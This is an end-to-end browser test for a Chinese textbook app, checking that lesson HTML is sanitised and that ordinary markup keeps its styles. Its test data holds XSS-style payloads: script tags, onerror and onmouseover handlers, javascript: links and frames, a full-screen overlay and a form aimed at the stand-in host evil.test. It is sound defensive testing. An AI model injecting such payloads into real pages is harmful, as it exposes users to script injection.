// Lesson HTML from the backend in the real browser: hostile markup renders its text and runs nothing, and
// ordinary lesson markup keeps its structure and the lesson's element styles.
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { lesson, unit } from '../devserver/books/model';
import { startBookWorld, type BookWorld } from '../devserver/testing/testWorld';
import { signInThroughApi, builtTerminal } from './support/backend';
import { launchBrowser, openTerminal, saveScreenshot, topScreen, type StoredLogin } from './support/browser';

/**
 * Also the accessible name of the book's button in the catalogue, where openLesson looks for it by
 * exact match.
 */
const BOOK = '安全测试读本';

/**
 * Nearly every piece tries to leave a mark in window.__ran by a route of its own: script, image
 * error, link, frame, hover and escaped markup. The form would send data elsewhere, and the fixed
 * div would cover the whole screen. Readable words are mixed in, so the test can tell removed
 * markup from lost text.
 */
const HOSTILE = [
  '<p>安全的第一段</p>',
  `<script>window.__ran = (window.__ran || []).concat('script')</script>`,
  `<img src="x" onerror="window.__ran = (window.__ran || []).concat('onerror')">`,
  `<p><a href="javascript:window.__ran = (window.__ran || []).concat('link')">点这里</a></p>`,
  `<iframe src="javascript:parent.__ran = ['frame']"></iframe>`,
  `<form action="https://evil.test/"><input name="q" value="填这里"><button>提交</button></form>`,
  `<div onmouseover="window.__ran = ['hover']" style="position:fixed;inset:0;z-index:99999">盖住屏幕的字</div>`,
  // markup that arrives escaped is decoded first, and sanitised all the same
  `&lt;img src=x onerror=&quot;window.__ran = ['escaped']&quot;&gt;`,
  '<p>原样显示 &amp;lt;b&amp;gt; 这几个字</p>',
].join('');

/**
 * Holds one of each thing the style checks look up: three heading levels, a paragraph with a
 * coloured span and a line break, a div with a non-breaking space, and a picture with a relative
 * address.
 */
const ORDINARY = [
  '<h1>第一章</h1>',
  '<h2>一、春天</h2>',
  '<p>教学楼前有两棵<span style="color:#d69e2e;font-weight:bold">银杏树</span>。<br>风一吹，沙沙地响。</p>',
  '<h3>秋天</h3>',
  '<div>落叶&nbsp;铺满小路。</div>',
  '<p><img src="/files/books/images/moon-night.png" alt="月夜"></p>',
].join('');

let world: BookWorld;
let browser: Browser;
let login: StoredLogin;

// The order matters: the book is added before any page opens the catalogue, and the sign-in needs
// the running world's address. The second lesson gives its alignment as " CENTER ", with capitals
// and spaces, and must still come out centred.
beforeAll(async () => {
  world = await startBookWorld(builtTerminal());
  world.addBookFirst({
    name: BOOK,
    subject: '语文',
    grades: '三年级',
    term: '上期',
    cover: null,
    tree: [
      unit('测试单元', [
        lesson('不安全的课文', HOSTILE),
        lesson('普通的课文', ORDINARY, {
          field: 'content',
          align: ['defaultAlign', ' CENTER '],
          alwaysOpen: true,
        }),
      ]),
    ],
  });
  browser = await launchBrowser();
  // no enrolment year: the catalogue shows every grade, this book first
  login = await signInThroughApi(world.url, '20220002', '123456');
});

// The optional calls cover a set-up that failed halfway and left the browser or the world unset,
// so that the first error is not buried under another.
afterAll(async () => {
  await browser?.close();
  await world?.stop();
});

/**
 * Goes from the desktop through the catalogue to the lesson and returns once its text element is
 * visible. The caller owns the context and must close it.
 */
async function openLesson(name: string) {
  const { context, page } = await openTerminal(browser, world.url, login);
  const dialogs: string[] = [];
  // With a listener attached, Playwright no longer dismisses dialogs by itself; one left open
  // would block the page, so each is recorded and dismissed.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await page.getByRole('button', { name: '过书' }).click();
  await topScreen(page).getByRole('button', { name: BOOK, exact: true }).click();
  await topScreen(page).locator('[data-node="lesson"]').filter({ hasText: name }).click();
  const text = topScreen(page).getByTestId('lesson-text');
  await text.waitFor();
  return { context, page, text, dialogs };
}

/**
 * An empty list means that no piece of the markup got to run, since each one that does creates or
 * extends window.__ran.
 */
const ran = (page: Page) => page.evaluate(() => (window as unknown as { __ran?: string[] }).__ran ?? []);

describe('lesson HTML', () => {
  it('renders the text of hostile markup and runs none of it', async () => {
    const { context, page, text, dialogs } = await openLesson('不安全的课文');
    try {
      await text.getByText('安全的第一段').waitFor();
      await text.getByText('点这里').waitFor();
      expect(await text.textContent()).toContain('盖住屏幕的字');
      // The source has &amp;lt;b&amp;gt;. One round of decoding gives &lt;b&gt;, and parsing that
      // as HTML gives the visible characters <b>, not an element. A further round would turn them
      // into a tag and lose them from the text.
      expect(await text.textContent()).toContain('原样显示 <b> 这几个字');
      // let any image error, frame or handler have its chance
      await page.waitForTimeout(500);
      // Remembered before the click, so that a link which leads anywhere shows up as a changed
      // address.
      const url = page.url();
      // The click and the hover set off the two pieces that need a user's action; the others had
      // their chance during the wait above.
      await text.getByText('点这里').click();
      await text.getByText('盖住屏幕的字').hover();
      // gives a handler of the tap or the hover time to show
      await page.waitForTimeout(300);
      expect(await ran(page)).toEqual([]);
      expect(dialogs).toEqual([]);
      expect(page.url()).toBe(url);
      await topScreen(page).getByRole('heading', { name: '课文详情' }).waitFor();

      // Gathered in a single call inside the page and returned as plain strings and numbers,
      // because DOM elements cannot be handed to the test.
      const found = await text.evaluate((root) => ({
        dangerous: root.querySelectorAll('script, iframe, frame, object, embed, form, input, button, style')
          .length,
        handlers: [...root.querySelectorAll('*')]
          .flatMap((el) => el.getAttributeNames())
          .filter((n) => n.startsWith('on')),
        links: [...root.querySelectorAll('[href]')].map((el) => el.getAttribute('href')),
        images: [...root.querySelectorAll('img')].map((img) => img.getAttribute('src')),
        positioned: [...root.querySelectorAll<HTMLElement>('*')].filter(
          (el) => getComputedStyle(el).position === 'fixed',
        ).length,
      }));
      // The link's words were found above, yet no href may be left. The images are compared
      // separately: two are expected, the plain one and the one that arrived escaped, both without
      // their handlers.
      expect(found).toMatchObject({ dangerous: 0, handlers: [], links: [], positioned: 0 });
      // a relative image address can only point at the asset server
      expect(found.images).toEqual([`${world.url}/x`, `${world.url}/x`]);
      // the lesson stays inside its card: nothing covers the recording buttons
      const box = await text.boundingBox();
      const bar = await topScreen(page).getByRole('button', { name: '开始背诵' }).boundingBox();
      if (!box || !bar) throw new Error('not laid out');
      // The right edge of the button must end before the left edge of the text begins.
      expect(bar.x + bar.width).toBeLessThan(box.x);
      // A trial click makes all the checks of a real one, including whether another element would
      // receive it, but does not press. An overlay would fail here, and no recording starts.
      await topScreen(page).getByRole('button', { name: '开始背诵' }).click({ trial: true });
    } finally {
      await context.close();
    }
  });

  it('keeps ordinary markup, centres it, and applies the lesson element styles', async () => {
    const { context, page, text } = await openLesson('普通的课文');
    try {
      await text.getByText('第一章').waitFor();
      // Reads the computed styles, so the values are what the browser applies after all rules and
      // inheritance. An element that is missing yields null and fails its comparison below.
      const styles = await text.evaluate((root) => {
        const style = (selector: string) => {
          const el = root.querySelector(selector);
          if (!el) return null;
          const s = getComputedStyle(el);
          return {
            fontSize: s.fontSize,
            fontWeight: s.fontWeight,
            marginTop: s.marginTop,
            marginBottom: s.marginBottom,
            textAlign: s.textAlign,
          };
        };
        const body = getComputedStyle(root);
        const span = root.querySelector('span');
        return {
          body: {
            fontSize: body.fontSize,
            lineHeight: body.lineHeight,
            textAlign: body.textAlign,
            margin: body.margin,
          },
          h1: style('h1'),
          h2: style('h2'),
          h3: style('h3'),
          p: style('p'),
          div: style('div'),
          breaks: root.querySelectorAll('br').length,
          span: span
            ? { color: getComputedStyle(span).color, weight: getComputedStyle(span).fontWeight }
            : null,
          divText: root.querySelector('div')?.textContent,
        };
      });
      // The line height is 1.8 times the font size: 18 px × 1.8 = 32.4 px.
      expect(styles.body).toEqual({
        fontSize: '18px',
        lineHeight: '32.4px',
        textAlign: 'center',
        margin: '0px',
      });
      expect(styles.h1).toMatchObject({
        fontSize: '24px',
        fontWeight: '700',
        marginTop: '16px',
        marginBottom: '12px',
      });
      expect(styles.h2).toMatchObject({
        fontSize: '22px',
        fontWeight: '700',
        marginTop: '14px',
        marginBottom: '10px',
      });
      expect(styles.h3).toMatchObject({
        fontSize: '20px',
        fontWeight: '700',
        marginTop: '12px',
        marginBottom: '8px',
      });
      expect(styles.p).toMatchObject({ marginBottom: '12px' });
      // The div carries no alignment of its own in the markup, so the centring has to reach it
      // from the lesson.
      expect(styles.div).toMatchObject({ textAlign: 'center' });
      expect(styles.breaks).toBe(1);
      // The inline style survives: #d69e2e is 214, 158, 46 in decimal, and bold computes to 700.
      expect(styles.span).toEqual({ color: 'rgb(214, 158, 46)', weight: '700' });
      // "&nbsp;" reads as an ordinary space
      expect(styles.divText).toBe('落叶 铺满小路。');
      // a relative picture is loaded from the asset server
      const image = text.locator('img');
      // naturalWidth stays 0 until a picture has loaded, so polling for 480 proves that the file
      // really arrived and not only that its address is right.
      await expect.poll(() => image.evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBe(480);
      expect(await image.getAttribute('src')).toBe(`${world.url}/files/books/images/moon-night.png`);
      await saveScreenshot(page, 'lesson-html-ordinary');
    } finally {
      await context.close();
    }
  });
});
